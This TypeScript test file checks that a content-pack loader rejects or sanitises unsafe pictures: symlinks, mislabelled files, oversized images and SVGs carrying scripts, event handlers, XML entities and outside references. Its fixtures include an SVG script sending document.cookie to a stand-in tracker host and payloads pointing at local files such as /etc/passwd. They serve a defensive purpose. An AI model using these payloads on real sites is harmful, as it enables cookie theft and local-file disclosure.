import { readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { join, resolve } from 'node:path';
import { fileTypeFromBuffer } from 'file-type';
import sharp from 'sharp';
import { describe, expect, it } from 'vitest';
import { loadPack } from './pack-plugin';
import { packFolder, ROOT, SAMPLE_DATA } from './pack.fixture';

const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)">
  <script>fetch('https://tracker.example.com/?' + document.cookie)</script>
  <defs><linearGradient id="g"><stop offset="0" stop-color="#0fc1a7"/></linearGradient></defs>
  <rect width="40" height="40" fill="url(#g)" onclick="alert(2)"/>
  <use href="#g"/>
</svg>`;

/** An SVG that shows `inner`, a reference to somewhere else. */
const svgWith = (inner: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="40">${inner}</svg>`;

describe("a content pack's pictures, by what their files hold", () => {
  it.each<[string, (dir: string) => void, string]>([
    [
      'a link out of the pack',
      (dir) => {
        rmSync(join(dir, 'images/Store-1.png'));
        symlinkSync(resolve(ROOT, 'package.json'), join(dir, 'images/Store-1.png'));
      },
      "pharmacies[0].picture (well-life-store): expected a picture inside the pack's folder, but the file leads outside it",
    ],
    [
      'an HTML file named .png',
      (dir) =>
        writeFileSync(join(dir, 'images/Store-1.png'), '<!doctype html><script>alert(1)</script>'),
      'pharmacies[0].picture (well-life-store): expected a picture of type image/png, as its name says, but the file holds no picture',
    ],
    [
      'a JPEG named .png',
      (dir) =>
        writeFileSync(
          join(dir, 'images/Store-1.png'),
          Buffer.from('ffd8ffe000104a46494600010100000100010000', 'hex'),
        ),
      'pharmacies[0].picture (well-life-store): expected a picture of type image/png, as its name says, but the file holds image/jpeg',
    ],
  ])('stops on %s, naming the field', async (_, change, message) => {
    const dir = packFolder(SAMPLE_DATA);
    change(dir);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(`is not valid:\n  ${message}`);
  });

  it('ships an SVG picture as a PNG of its pixels: no script, handler or outside address', async () => {
    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
    writeFileSync(join(dir, 'images/store.svg'), SVG_WITH_SCRIPT);
    const { pack, files } = await loadPack(dir, ROOT);
    expect(pack.pharmacies[0].picture).toBe('images/store.svg');
    const shipped = readFileSync(files.get('images/store.svg')!);
    expect((await fileTypeFromBuffer(shipped))?.mime).toBe('image/png');
    for (const left of ['script', 'onload', 'onclick', 'tracker.example.com'])
      expect(shipped.includes(left)).toBe(false);
  });

  const reachesOut =
    'pharmacies[0].picture (well-life-store): expected an SVG picture that refers to nothing outside itself (only #id or data: pictures)';
  it.each([
    [
      'a file named .svg that is no SVG picture',
      '<p>not a picture</p>',
      'pharmacies[0].picture (well-life-store): expected an SVG picture, as its name says, but the file does not read as one',
    ],
    [
      'an SVG showing a picture from an outside host',
      svgWith('<image href="https://tracker.example.com/pixel.png" width="1" height="1"/>'),
      reachesOut,
    ],
    [
      "an SVG showing a file of the build's machine",
      svgWith(
        `<image xlink:href="${resolve(ROOT, 'content/sample/images/doc1.png')}" width="40" height="40"/>`,
      ),
      reachesOut,
    ],
    [
      'an SVG that declares an entity',
      `<!DOCTYPE svg [<!ENTITY p "${resolve(ROOT, 'content/sample/images/doc1.png')}">]>${svgWith('<image href="&p;" width="40" height="40"/>')}`,
      reachesOut,
    ],
    [
      'an SVG whose styles import a sheet',
      svgWith('<style>@import "https://tracker.example.com/a.css";</style>'),
      'pharmacies[0].picture (well-life-store): expected an SVG picture whose styles import nothing, but it has an @import',
    ],
    ...[
      '<style>rect { fill: URL( "https://tracker.example.com/p.svg#a" ) }</style>',
      '<rect width="4" height="4" style="filter:url(/etc/passwd)"/>',
      '<rect width="4" height="4" style="fill:url(#a"/>',
    ].map((inner) => [
      `an SVG whose styles name ${inner.match(/url\(.*?["#/)]/i)![0]}…`,
      svgWith(inner),
      'pharmacies[0].picture (well-life-store): expected an SVG picture whose styles refer to nothing outside it (url() only of #id or data: pictures)',
    ]),
  ])('stops on %s', async (_, svg, message) => {
    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
    writeFileSync(join(dir, 'images/store.svg'), svg);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(message);
  });

  it('stops on a picture larger than the offline cache holds, naming the field that shows it', async () => {
    const dir = packFolder(SAMPLE_DATA);
    const png = readFileSync(join(dir, 'images/doc2.png'));
    writeFileSync(join(dir, 'images/doc2.png'), Buffer.concat([png, Buffer.alloc(20 * 2 ** 20)]));
    await expect(loadPack(dir, ROOT)).rejects.toThrow(
      'doctors[1].photo (clara-lindqvist): expected a picture of at most 2.0 MiB, the most the offline cache holds of one file, but the file is 20.0 MiB',
    );
  });
});

describe("the app icon's picture", () => {
  /** A plain PNG of `width` × `height`. */
  const png = (width: number, height: number) =>
    sharp({ create: { width, height, channels: 3, background: '#1f6f8b' } })
      .png()
      .toBuffer();
  const drawing = (viewBox: string) =>
    `<svg xmlns="http://www.w3.org/2000/svg" viewBox="${viewBox}"><rect width="90" height="90" fill="#1f6f8b"/></svg>`;

  it.each<[string, string, () => Promise<Buffer | string>, string | undefined]>([
    [
      'a wide picture, which would be cut to its middle',
      'icon',
      () => png(900, 300),
      'brand.icon: expected a square picture, from which every icon is made whole, but it is 900 × 300 px',
    ],
    [
      'a small picture, which would be scaled up',
      'maskableIcon',
      () => png(256, 256),
      'brand.maskableIcon: expected an icon picture of 512 px or more, or an SVG, but it is 256 × 256 px',
    ],
    [
      'a wide drawing',
      'icon',
      async () => drawing('0 0 90 30'),
      'brand.icon: expected a square picture, from which every icon is made whole, but it is 90 × 30',
    ],
    ['a square picture of 512 px', 'icon', () => png(512, 512), undefined],
    [
      'a picture over the offline cache’s size, which only the icons are made from',
      'icon',
      async () => Buffer.concat([await png(2048, 2048), Buffer.alloc(3 * 2 ** 20)]),
      undefined,
    ],
    [
      'a small square drawing, which is sharp at any size',
      'icon',
      async () => drawing('0 0 24 24'),
      undefined,
    ],
  ])('%s', async (_, field, make, message) => {
    const file = typeof (await make()) === 'string' ? 'images/mark.svg' : 'images/mark.png';
    const data = JSON.parse(SAMPLE_DATA);
    data.brand[field] = file;
    const dir = packFolder(JSON.stringify(data));
    writeFileSync(join(dir, file), await make());
    if (message) await expect(loadPack(dir, ROOT)).rejects.toThrow(`is not valid:\n  ${message}`);
    else await expect(loadPack(dir, ROOT)).resolves.toBeDefined();
  });
});
